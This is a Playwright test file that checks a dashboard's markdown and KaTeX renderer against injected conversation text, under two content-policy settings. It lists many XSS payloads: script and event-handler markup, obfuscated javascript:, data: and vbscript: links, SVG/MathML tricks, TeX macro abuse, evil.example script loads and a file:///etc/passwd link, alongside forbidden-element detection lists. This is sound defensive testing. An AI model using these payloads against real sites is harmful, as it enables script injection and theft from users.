/*
 * Renders hostile conversation text in the dashboard and checks that what reaches the page is
 * inert. openWatched comes first: it records dialogs and outside requests, plants pwn() with its
 * hit list and loads the renderer. insert then adds one rendered source to the page, waits for
 * late events and returns what it found, which the tests compare with empty lists. Each HOSTILE
 * entry becomes a test under both policy settings, a control test inserts raw markup to prove that
 * the checks can fail, and the last test follows ordinary links.
 */
import type { Page } from '@playwright/test';
import { expect, loadMarkdown, openApp, test } from './fixtures';

// Conversation text is outside input. Every source below is rendered by the
// page's own renderer and inserted into the page; a payload that ran would
// call pwn() or alert(), and anything it merely tried shows up as a content
// policy report. The same table runs once more with the policy switched off,
// so that nothing passes only because the policy happened to stop it.
const HOSTILE: Record<string, string[]> = {
  'raw markup': [
    '<script>pwn()</script>',
    '<SCRIPT SRC=//evil.example/x.js></SCRIPT>',
    '<scr<script>ipt>pwn()</script>',
    '<!-- --><script>pwn()</script>',
    '<style>#content{display:none}</style>',
    '<style>@import url(https://evil.example/x.css);</style>',
    '<img src=x onerror=pwn()>',
    '<IMG SRC=x ONERROR="alert(1)">',
    '<div onclick="pwn()">点</div>',
    '<details open ontoggle=pwn()>x</details>',
    '<input autofocus onfocus=pwn()>',
    '<video><source onerror=pwn()></video>',
    '<body onload=pwn()>',
    '<iframe srcdoc="<script>parent.pwn()</script>"></iframe>',
    '<iframe src="javascript:parent.pwn()"></iframe>',
    '<object data="javascript:pwn()"></object>',
    '<embed src="javascript:pwn()">',
    '<form action="javascript:pwn()"><button>送</button></form>',
    '<button formaction="javascript:pwn()">送</button>',
    '<meta http-equiv="refresh" content="0;url=javascript:pwn()">',
    '<base href="javascript:pwn()//">',
    '<link rel=stylesheet href="https://evil.example/x.css">',
    '<noscript><p title="</noscript><img src=x onerror=pwn()>"></noscript>',
    '<template><script>pwn()</script></template>',
    '<a href="javascript:pwn()">链</a>',
    '*<img src=x onerror=pwn()>* **<svg onload=pwn()>**',
    '`<img src=x onerror=pwn()>`',
    '```html\n<script>pwn()</script>\n```',
    '```js" onclick="pwn()\ncode\n```',
    '# <img src=x onerror=pwn()>\n\n> <script>pwn()</script>',
    '- [x] <img src=x onerror=pwn()>\n- [ ] <script>pwn()</script>',
    '| <script>pwn()</script> | b |\n|---|---|\n| <img src=x onerror=pwn()> | [c](javascript:pwn()) |',
  ],
  links: [
    '[x](javascript:pwn())',
    '[x](JAVASCRIPT:pwn())',
    '[x](JaVaScRiPt:pwn())',
    '[x](  javascript:pwn())',
    '[x](jav&#x09;ascript:pwn())',
    '[x](jav&#9;ascript:pwn())',
    '[x](jav&Tab;ascript:pwn())',
    '[x](jav&#10;ascript:pwn())',
    '[x](jav&NewLine;ascript:pwn())',
    '[x](java&#x0D;script:pwn())',
    '[x](&#x6A;avascript:pwn())',
    '[x](&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;pwn())',
    '[x](&amp;#106;avascript:pwn())',
    '[x](javascript&#58;pwn())',
    '[x](javascript&#x3A;pwn())',
    '[x](javascript&colon;pwn())',
    '[x](%6Aavascript:pwn())',
    '[x](java\u0000script:pwn())',
    '[x](\u0001javascript:pwn())',
    '[x](<\u00a0javascript:pwn()>)',
    '[x](<java\tscript:pwn()>)',
    '[x](\u200bjavascript:pwn())',
    '[x](javascript:pwn() "标题")',
    '[x](data:text/html,<script>pwn()</script>)',
    '[x](DATA:text/html;base64,PHNjcmlwdD5wd24oKTwvc2NyaXB0Pg==)',
    '[x](data:image/svg+xml,<svg onload=pwn()>)',
    '[x](vbscript:msgbox(1))',
    '[x](VBScript:msgbox(1))',
    '[x](v&#98;script:msgbox(1))',
    '[x](file:///etc/passwd)',
    '[x](intent://x#Intent;scheme=javascript;end)',
    '[x](//evil.example/)',
    '[x](/app/)',
    '[x](https://example.com" onmouseover="pwn())',
    '[x](https://example.com "a\\" onmouseover=\\"pwn()")',
    '[x][r]\n\n[r]: javascript:pwn()',
    '[x][]\n\n[x]: <jav&#x09;ascript:pwn()>',
    '[x]\n\n[x]: DATA:text/html,x "t"',
    '[x][r]\n\n[r]: vbscript&colon;msgbox(1)',
    '<javascript:pwn()>',
    '<JAVASCRIPT:pwn()>',
    '<vbscript:msgbox(1)>',
    '<data:text/html,x>',
    '<jav&#x09;ascript:pwn()>',
    'javascript:pwn() 与 data:text/html,x 与 vbscript:msgbox(1)',
    'https://example.com/"onmouseover="pwn()',
    '[![x](javascript:pwn())](javascript:pwn())',
    '![x](javascript:pwn())',
    '![x" onerror="pwn()](x.png)',
    '![<img src=x onerror=pwn()>](https://evil.example/a.png)',
    '![x](https://evil.example/a.png)',
  ],
  'SVG and MathML': [
    '<svg onload=pwn()>',
    '<svg/onload=pwn()>',
    '<svg><script>pwn()</script></svg>',
    '<svg><a xlink:href="javascript:pwn()"><text x="0" y="20">x</text></a></svg>',
    '<svg><animate onbegin=pwn() attributeName=x dur=1s></svg>',
    '<svg><a><set attributeName=href to="javascript:pwn()"/><text y="20">x</text></a></svg>',
    '<svg><use href="data:image/svg+xml,<svg id=\'x\' xmlns=\'http://www.w3.org/2000/svg\'><image href=\'x\' onerror=\'pwn()\'/></svg>#x"/></svg>',
    '<svg><foreignObject><img src=x onerror=pwn()></foreignObject></svg>',
    '<svg></p><style><a id="</style><img src=1 onerror=pwn()>">',
    '<math><maction actiontype="statusline" xlink:href="javascript:pwn()">x</maction></math>',
    '<math href="javascript:pwn()"><mi>x</mi></math>',
    '<math><mtext><table><mglyph><style><img src=x onerror=pwn()></style></mglyph></table></mtext></math>',
    '<math><mi xlink:href="data:x,<script>pwn()</script>">x</mi></math>',
  ],
  'TeX macros': [
    '$\\href{javascript:pwn()}{点}$',
    '$\\url{javascript:pwn()}$',
    '$$\\href{https://evil.example}{点}$$',
    '\\[\\href{javascript:pwn()}{点}\\]',
    '前 \\[\\url{javascript:pwn()}\\] 后',
    '$\\mathrm{\\href{javascript:pwn()}{x}}$',
    '$\\texttt{\\url{data:text/html,x}}$',
    '$$\\begin{array}{c}\\href{javascript:pwn()}{a}\\end{array}$$',
    '$\\htmlClass{evil}{y}$',
    '$\\htmlId{evil}{y}$',
    '$\\htmlStyle{background:url(https://evil.example/a.png)}{y}$',
    '$\\htmlData{evil=1}{y}$',
    '$\\htmlData{onclick=pwn()}{y}$',
    '$\\includegraphics{https://evil.example/a.png}$',
    '$\\includegraphics[height=1em]{javascript:pwn()}$',
    '$\\color{red;background:url(https://evil.example/a.png)}{y}$',
    '$\\textcolor{red" onload="pwn()}{y}$',
    '$$\\def\\x{\\href{javascript:pwn()}{y}}\\x$$',
    '$\\gdef\\h{\\htmlClass{evil}}\\h{y}$ $\\h{z}$',
    '$\\text{<img src=x onerror=pwn()>}$',
    '$\\verb|<script>pwn()</script>|$',
    '$\\operatorname{<svg onload=pwn()>}$',
    '$\\def\\a{\\a}\\a$',
    '$\\frac{<script>}{$',
    '$$x$$ (<img src=x onerror=pwn()>)',
    '$$x$$ (1" onclick="pwn())',
    '$$x$$ (<svg/onload=pwn()>)',
  ],
};

/**
 * The colons belong to the entries because they are compared with an anchor's protocol property,
 * which includes it, as in "https:".
 */
const ALLOWED_SCHEMES = ['http:', 'https:', 'mailto:'];

/**
 * What one insertion left behind: faults describes elements and attributes that must not be there,
 * hits has an entry for each call of pwn() since the page opened, and violations has the directive
 * and blocked address of each policy report. A source passes when all three are empty.
 */
interface Outcome {
  faults: string[];
  hits: string[];
  violations: string[];
}

/** Inserts markup into the page and reports what it did and what it carries. */
async function insert(page: Page, source: string, raw = false): Promise<Outcome> {
  // The callback runs in the browser and can't see this module's variables, so its inputs come
  // through the argument object and its lookup sets are built inside. With raw set, the source
  // skips the renderer.
  return page.evaluate(
    async ({ source, raw, allowed }) => {
      const w = window as unknown as { __hits: string[] };
      const violations: string[] = [];
      const listener = (e: SecurityPolicyViolationEvent) => violations.push(`${e.violatedDirective} ${e.blockedURI}`);
      document.addEventListener('securitypolicyviolation', listener);
      const box = document.createElement('div');
      box.className = 'hostile-case';
      box.innerHTML = raw ? source : window.AgentMarkdown!.render(source);
      document.getElementById('content')!.append(box);
      // Load and error events, autofocus and animations fire after insertion.
      await new Promise((r) => requestAnimationFrame(() => requestAnimationFrame(r)));
      // Two animation frames let the new content be laid out; the extra time is for slower events
      // such as a failed image load. The hits are copied only at the end, so a handler that fires
      // during the wait still counts.
      await new Promise((r) => setTimeout(r, 150));
      document.removeEventListener('securitypolicyviolation', listener);

      // Names are compared in lower case, so SVG's foreignObject matches too. The svg and math
      // elements are left out because KaTeX output can contain them. input is listed, so a task
      // list item such as "- [x]" must not produce a real checkbox.
      const FORBIDDEN = new Set([
        'script', 'style', 'iframe', 'frame', 'frameset', 'object', 'embed', 'form', 'input', 'button', 'textarea',
        'select', 'img', 'image', 'picture', 'source', 'video', 'audio', 'link', 'meta', 'base', 'template',
        'noscript', 'foreignobject', 'use', 'animate', 'set', 'maction', 'mglyph',
      ]);
      // Attributes that can load or point to something; "to" is where an SVG set element keeps its
      // new value. href is missing because links need it, and it gets a closer check below.
      const URLS = new Set(['src', 'srcset', 'srcdoc', 'xlink:href', 'action', 'formaction', 'data', 'poster', 'background', 'ping', 'to']);
      const faults: string[] = [];
      // Handler attributes are searched for in the whole document, so the dashboard's own markup
      // must not carry any either. The other checks apply to the inserted box alone.
      for (const el of document.querySelectorAll('*')) {
        const tag = el.localName.toLowerCase();
        for (const { name, value } of el.attributes) {
          const attr = name.toLowerCase();
          if (attr.startsWith('on')) faults.push(`<${tag} ${attr}>`);
        }
        // contains() is also true for the box itself, so its own class goes through the checks
        // below and must not match them.
        if (!box.contains(el)) continue;
        if (FORBIDDEN.has(tag)) faults.push(`<${tag}>`);
        for (const { name, value } of el.attributes) {
          const attr = name.toLowerCase();
          if (URLS.has(attr)) faults.push(`<${tag} ${attr}=${value}>`);
          if (attr === 'href') {
            // protocol gives the scheme after URL parsing, which drops tabs and line breaks, so a
            // javascript: address split by a tab is still recognised. The written value is tested
            // as well: /app/ takes http: from the page and would pass on protocol alone. An href
            // on anything but an HTML anchor is a fault in itself.
            const anchor = el instanceof HTMLAnchorElement;
            const scheme = anchor ? el.protocol : '';
            // A relative target would resolve against the dashboard's own
            // location, so the written target must name its scheme itself.
            const explicit = /^(?:https?:\/\/|mailto:)/i.test(value);
            if (!anchor || !allowed.includes(scheme) || !explicit) faults.push(`<${tag} href=${value}>`);
            if (el.getAttribute('target') !== '_blank' || el.getAttribute('rel') !== 'noopener noreferrer') {
              faults.push(`<${tag}> without a new-window target`);
            }
          }
          // KaTeX lays out formulas with inline styles, so a style attribute is allowed unless its
          // value could load or run something.
          if (attr === 'style' && /url\s*\(|expression\s*\(|javascript:|@import/i.test(value)) faults.push(`style=${value}`);
          // An inserted id could be found in place of one of the dashboard's own, so none is
          // accepted. The class test looks for the name that the \htmlClass sources try to set.
          if (attr === 'id' || attr.startsWith('data-') || (attr === 'class' && /evil/i.test(value))) {
            faults.push(`<${tag} ${attr}=${value}>`);
          }
        }
      }
      return { faults, hits: w.__hits.slice(), violations };
    },
    { source, raw, allowed: ALLOWED_SCHEMES },
  );
}

/**
 * Prepares the page for one case. The listeners and pwn() must be in place before openApp
 * navigates, since an init script takes effect only on later navigations. The returned arrays keep
 * filling, so they are compared after insert has finished.
 */
async function openWatched(page: Page): Promise<{ dialogs: string[]; outside: string[] }> {
  const dialogs: string[] = [];
  const outside: string[] = [];
  page.on('dialog', (d) => {
    dialogs.push(d.message());
    // Once a dialog listener exists, Playwright leaves the dialog to it, and an open dialog blocks
    // the page, so each one has to be dismissed here.
    void d.dismiss();
  });
  page.on('request', (r) => {
    // A relative source such as src=x stays on the dashboard's own host and doesn't count as
    // outside; the element scan in insert reports it instead.
    if (!r.url().startsWith('http://127.0.0.1')) outside.push(r.url());
  });
  await page.addInitScript(() => {
    const w = window as unknown as { __hits: string[]; pwn: () => void };
    w.__hits = [];
    w.pwn = () => w.__hits.push('pwn');
  });
  await openApp(page);
  await loadMarkdown(page);
  return { dialogs, outside };
}

for (const policy of ['with the content policy', 'without the content policy'] as const) {
  test.describe(`hostile conversation text, ${policy}`, () => {
    // bypassCSP is a browser context option, so it must be declared for the group, before any page
    // is created, and can't be switched inside a test.
    test.use({ bypassCSP: policy === 'without the content policy' });

    for (const [kind, sources] of Object.entries(HOSTILE)) {
      for (const source of sources) {
        test(`${kind}: ${JSON.stringify(source)}`, async ({ page }) => {
          const watched = await openWatched(page);
          const outcome = await insert(page, source);
          expect(outcome.faults).toEqual([]);
          expect(outcome.hits).toEqual([]);
          expect(watched.dialogs).toEqual([]);
          expect(watched.outside).toEqual([]);
          // Nothing was even tried: the policy had nothing to refuse.
          expect(outcome.violations).toEqual([]);
          // The text must be neutralised without vanishing: an empty box has no height and doesn't
          // count as visible. This would also fail if the style source that hides #content took
          // effect.
          await expect(page.locator('#content .hostile-case')).toBeVisible();
        });
      }
    }

    test('the checks catch markup that is not inert', async ({ page }) => {
      const watched = await openWatched(page);
      // Script elements inserted through innerHTML don't run, so an image that fails to load is
      // used to call pwn(). The HTML parser decodes the character reference in the link, which is
      // why the expected fault contains a real tab.
      const outcome = await insert(page, '<img src=x onerror=pwn()><a href="jav&#x09;ascript:pwn()">x</a><style></style>', true);
      expect(outcome.faults).toEqual(
        expect.arrayContaining(['<img onerror>', '<img>', '<a href=jav\tascript:pwn()>', '<a> without a new-window target', '<style>']),
      );
      // With the policy active, the inline handler is refused and reported under a directive that
      // starts with script-src, so pwn() is never reached. With it bypassed, the handler runs once
      // and nothing is reported.
      if (policy === 'with the content policy') {
        expect(outcome.violations.some((v) => v.startsWith('script-src'))).toBe(true);
        expect(outcome.hits).toEqual([]);
      } else {
        expect(outcome.hits).toEqual(['pwn']);
        expect(outcome.violations).toEqual([]);
      }
      expect(watched.dialogs).toEqual([]);
    });
  });
}

test.describe('links in conversation text', () => {
  test('open in a new window and leave the dashboard document where it is', async ({ page, context }) => {
    // Answers both hosts locally, so the test needs no network. The route is set on the context
    // because the links open new pages, which a route on this page alone wouldn't cover.
    await context.route(/^https:\/\/example\.(com|org)\//, (route) => route.fulfill({ contentType: 'text/html', body: '<p>外部</p>' }));
    const watched = await openWatched(page);
    await insert(page, '见 [文档](https://example.com/a)、<https://example.org/b> 与 https://example.com/c\n\n[信](mailto:a@example.com)');
    const box = page.locator('#content .hostile-case');
    const links = box.locator('a');
    await expect(links).toHaveCount(4);
    for (const a of await links.all()) {
      await expect(a).toHaveAttribute('target', '_blank');
      await expect(a).toHaveAttribute('rel', 'noopener noreferrer');
    }
    await expect(links.nth(3)).toHaveAttribute('href', 'mailto:a@example.com');
    const before = page.url();
    // A value on window is lost when the document is replaced, even by a reload at the same
    // address, which comparing URLs couldn't show.
    await page.evaluate(() => ((window as unknown as { __stay: number }).__stay = 1));
    await page.screenshot({ path: '.screens/markdown-links.png' });

    // The fourth link is left out, because a mailto: target doesn't lead to a web page that could
    // be checked.
    for (const index of [0, 1, 2]) {
      // The wait starts before the tap, since the popup event could otherwise fire before anything
      // listens for it.
      const popup = page.waitForEvent('popup');
      await links.nth(index).tap();
      const opened = await popup;
      await opened.waitForLoadState();
      expect(opened.url()).toMatch(/^https:\/\/example\.(com|org)\//);
      // No opener: the new window cannot reach back into the dashboard.
      expect(await opened.evaluate(() => window.opener)).toBeNull();
      await opened.close();
    }
    expect(page.url()).toBe(before);
    expect(await page.evaluate(() => (window as unknown as { __stay?: number }).__stay)).toBe(1);
    await expect(box).toBeVisible();
    expect(watched.dialogs).toEqual([]);
  });
});
